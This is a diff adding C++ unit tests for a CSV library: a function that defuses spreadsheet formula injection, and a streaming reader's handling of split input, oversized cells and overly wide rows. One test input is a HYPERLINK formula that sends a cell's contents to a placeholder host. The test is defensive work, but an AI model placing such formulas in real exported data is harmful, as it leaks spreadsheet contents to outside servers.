@@ -103,3 +103,75 @@ TEST(CsvCell, WrittenCellsReadBackAsTheyWere) {
 
 }  // namespace
 }  // namespace klas
+
+namespace klas {
+namespace {
+
+TEST(Inert, MarksWhatASpreadsheetWouldRunAndTakesExactlyThatMarkAway) {
+  const std::vector<std::pair<std::string, std::string>> cases{
+      {"=1+1", "'=1+1"},
+      {"+1", "'+1"},
+      {"-5", "'-5"},
+      {"@HOME", "'@HOME"},
+      {"\tTAB", "'\tTAB"},
+      {"\rCR", "'\rCR"},
+      {"=HYPERLINK(\"http://x.t/?\"&A2)", "'=HYPERLINK(\"http://x.t/?\"&A2)"},
+      // A ' before such a value gets one more, so that it comes back too.
+      {"'=X", "''=X"},
+      {"''-1", "'''-1"},
+      // Nothing else changes.
+      {"'T HOOFT", "'T HOOFT"},
+      {"'", "'"},
+      {"ANNA", "ANNA"},
+      {"", ""},
+      {"A-B", "A-B"},
+      {" =1", " =1"},
+  };
+  for (const auto& [value, cell] : cases) {
+    EXPECT_EQ(Inert(value), cell) << value;
+    EXPECT_EQ(WithoutInertMark(cell), value) << cell;
+  }
+}
+
+TEST(CsvReader, TakesItsPiecesAsTheyComeAndStopsAtACellTooLong) {
+  const std::string text = "\xEF\xBB\xBFStudent name,Class\r\n\"A,\r\nB\",4B\r\nC";
+  // Split at every place, the byte-order mark's and a CR LF's included.
+  for (std::size_t split = 0; split <= text.size(); ++split) {
+    std::vector<std::vector<std::string>> rows;
+    CsvReader reader([&](CsvRow& row) {
+      rows.push_back(row.cells);
+      return Status::Ok();
+    });
+    ASSERT_TRUE(reader.Feed(text.substr(0, split)).ok());
+    ASSERT_TRUE(reader.Feed(text.substr(split)).ok());
+    ASSERT_TRUE(reader.Finish().ok());
+    EXPECT_EQ(rows, (std::vector<std::vector<std::string>>{
+                        {"Student name", "Class"}, {"A,\r\nB", "4B"}, {"C"}}))
+        << "split at " << split;
+  }
+  CsvReader reader([](CsvRow&) { return Status::Ok(); });
+  const Status fed = reader.Feed("a\r\n" + std::string(CsvReader::kLongestCell + 2048, 'x'));
+  ASSERT_FALSE(fed.ok());
+  EXPECT_TRUE(reader.overflowed());
+  EXPECT_EQ(fed.message(), "row 2: a cell longer than 64 KiB, far more than any field holds");
+}
+
+TEST(CsvReader, KeepsTheFirstCellsOfAWideRowAndCountsTheRest) {
+  std::vector<CsvRow> rows;
+  CsvReader reader([&](CsvRow& row) {
+    rows.push_back(row);
+    return Status::Ok();
+  });
+  std::string wide(CsvReader::kMostCells + 9, ',');
+  wide.insert(CsvReader::kMostCells + 3, "x");
+  ASSERT_TRUE(reader.Feed(wide + "\r\n" + std::string(2 * CsvReader::kMostCells, ',')).ok());
+  ASSERT_TRUE(reader.Finish().ok());
+  ASSERT_EQ(rows.size(), 2u);
+  EXPECT_EQ(rows[0].cells.size(), CsvReader::kMostCells);
+  EXPECT_EQ(rows[0].cells_beyond, 10u);
+  EXPECT_EQ(rows[0].first_filled_beyond, CsvReader::kMostCells + 3);
+  EXPECT_EQ(rows[1].first_filled_beyond, SIZE_MAX);
+}
+
+}  // namespace
+}  // namespace klas
